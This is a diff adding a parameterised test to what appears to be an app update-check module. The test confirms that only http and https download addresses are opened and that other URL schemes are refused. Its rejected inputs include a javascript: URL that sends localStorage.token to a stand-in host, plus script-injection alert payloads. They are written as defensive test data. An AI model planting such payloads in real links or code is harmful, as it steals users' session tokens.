@@ -194,6 +194,24 @@ describe('full package', () => {
     expect(fake.runtime.openedURLs).toEqual(opened)
   })
 
+  it.each([
+    ['https://dl.example.test/qevaro.apk', ['https://dl.example.test/qevaro.apk']],
+    ['http://dl.example.test/qevaro.apk', ['http://dl.example.test/qevaro.apk']],
+    ['javascript:fetch("//x.test/?t="+localStorage.token)', []],
+    [' JavaScript:alert(1)', []],
+    ['data:text/html,<script>alert(1)</script>', []],
+    ['file:///sdcard/qevaro.apk', []],
+    ['intent://install#Intent;end', []],
+    ['qevaro.apk', []],
+  ])('offers only a web address: %j opens %j', async (address, opened) => {
+    vi.spyOn(console, 'warn').mockImplementation(() => undefined)
+    setup({ ...full, RtnValue1: address })
+    fake.ui.modalAnswers.push(true)
+    await checkUpdate()
+    expect(fake.ui.modals).toHaveLength(opened.length)
+    expect(fake.runtime.openedURLs).toEqual(opened)
+  })
+
   it.each(['ios'] as const)('on %s shows nothing', async (platform) => {
     setup(full, {}, platform)
     await checkUpdate()
